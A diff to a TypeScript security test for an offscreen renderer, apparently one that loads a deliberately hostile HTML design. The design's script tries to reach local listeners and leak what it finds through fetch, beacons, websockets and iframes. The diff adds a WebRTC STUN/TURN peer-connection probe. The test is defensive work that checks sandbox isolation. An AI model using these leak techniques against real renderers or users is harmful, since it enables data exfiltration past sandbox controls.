@@ -3,9 +3,10 @@
 // service: it loads its own project's files and reaches nothing else. A control loads the
 // same design the way renders were loaded before (top-level on the content server's
 // origin, its key in the address) and shows that every attempt is real.
+import dgram from 'node:dgram';
 import fs from 'node:fs';
 import http from 'node:http';
-import type { AddressInfo } from 'node:net';
+import net, { type AddressInfo } from 'node:net';
 import os from 'node:os';
 import path from 'node:path';
 import sharp from 'sharp';
@@ -30,13 +31,16 @@ vi.mock('../main/core/settings', () => ({
 }));
 
 /** What the design found out, one bit each, written into its own height. */
-const FOUND = { otherDesign: 1, mcpToken: 2, keyInAddress: 4, ownImage: 8, corsAnswer: 16 } as const;
+const FOUND = { otherDesign: 1, mcpToken: 2, keyInAddress: 4, ownImage: 8, corsAnswer: 16, peerConnection: 32 } as const;
 const heightOf = (mask: number) => 1000 + 20 * mask;
 
 let tmp: string;
 let projectId: string;
 let listener: http.Server;
 let listenerOrigin: string;
+/** STUN over UDP and TURN over TCP reach these. */
+let stun: dgram.Socket;
+let turn: net.Server;
 const reached: string[] = [];
 
 function hostileDesign(): string {
@@ -49,6 +53,7 @@ function hostileDesign(): string {
 </div>
 <script>
 const L = ${JSON.stringify(listenerOrigin)};
+const STUN = ${(stun.address() as AddressInfo).port}, TURN = ${(turn.address() as AddressInfo).port};
 const FOUND = ${JSON.stringify(FOUND)};
 let mask = 0;
 const read = (url) => fetch(url).then((r) => r.text()).catch(() => '');
@@ -70,6 +75,12 @@ const attempts = [
   own.decode().then(() => { mask |= FOUND.ownImage; }, () => {}),
 ];
 try { new WebSocket(L.replace('http:', 'ws:') + '/socket'); } catch {}
+if (window.RTCPeerConnection) {
+  mask |= FOUND.peerConnection;
+  const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:' + STUN }, { urls: 'turn:127.0.0.1:' + TURN + '?transport=tcp', username: 'u', credential: 'p' }] });
+  pc.createDataChannel('x');
+  pc.createOffer().then((offer) => pc.setLocalDescription(offer));
+}
 try { navigator.sendBeacon(L + '/beacon', 'x'); } catch {}
 const child = document.createElement('iframe');
 extras.append(child);
@@ -98,6 +109,15 @@ beforeAll(async () => {
   new WebSocketServer({ server: listener }).on('connection', () => reached.push('socket'));
   await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
   listenerOrigin = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
+  stun = dgram.createSocket('udp4').on('message', () => reached.push('udp'));
+  turn = net.createServer((socket) => {
+    reached.push('tcp');
+    socket.on('error', () => undefined).resume();
+  });
+  await Promise.all([
+    new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve)),
+    new Promise<void>((resolve) => turn.listen(0, '127.0.0.1', resolve)),
+  ]);
 
   const { doc, summary } = createProject('Hostile', path.join(tmp, 'project'));
   projectId = doc.id;
@@ -122,6 +142,8 @@ afterAll(async () => {
   await stopRenderer();
   await stopContentServer();
   await new Promise((resolve) => listener?.close(resolve));
+  stun?.close();
+  await new Promise((resolve) => turn?.close(resolve));
   removeTempDir(tmp);
 });
 
@@ -169,13 +191,13 @@ describe('a hostile design rendered offscreen', () => {
     try {
       const page = await browser.newPage();
       await page.goto(`${contentOrigin()}/${projectContentKey(projectId)}/project/${projectId}/designs/hostile.html`);
-      await expect.poll(() => reached.includes('/refresh'), { timeout: 10_000 }).toBe(true);
+      await expect.poll(() => ['/refresh', 'udp', 'tcp'].every((hit) => reached.includes(hit)), { timeout: 10_000 }).toBe(true);
     } finally {
       await browser.close();
     }
     const mask = Number(reached.find((u) => u.startsWith('/exfil/mask?'))?.split('?')[1]);
     // The token stays unread: the content server's own listing refuses the links to it.
-    expect(mask).toBe(FOUND.otherDesign | FOUND.keyInAddress | FOUND.ownImage | FOUND.corsAnswer);
+    expect(mask).toBe(FOUND.otherDesign | FOUND.keyInAddress | FOUND.ownImage | FOUND.corsAnswer | FOUND.peerConnection);
     expect(reached).toEqual(
       expect.arrayContaining([
         '/image',
@@ -187,6 +209,8 @@ describe('a hostile design rendered offscreen', () => {
         '/child-navigation',
         '/refresh',
         '/exfil-image/other',
+        'udp',
+        'tcp',
       ]),
     );
   });
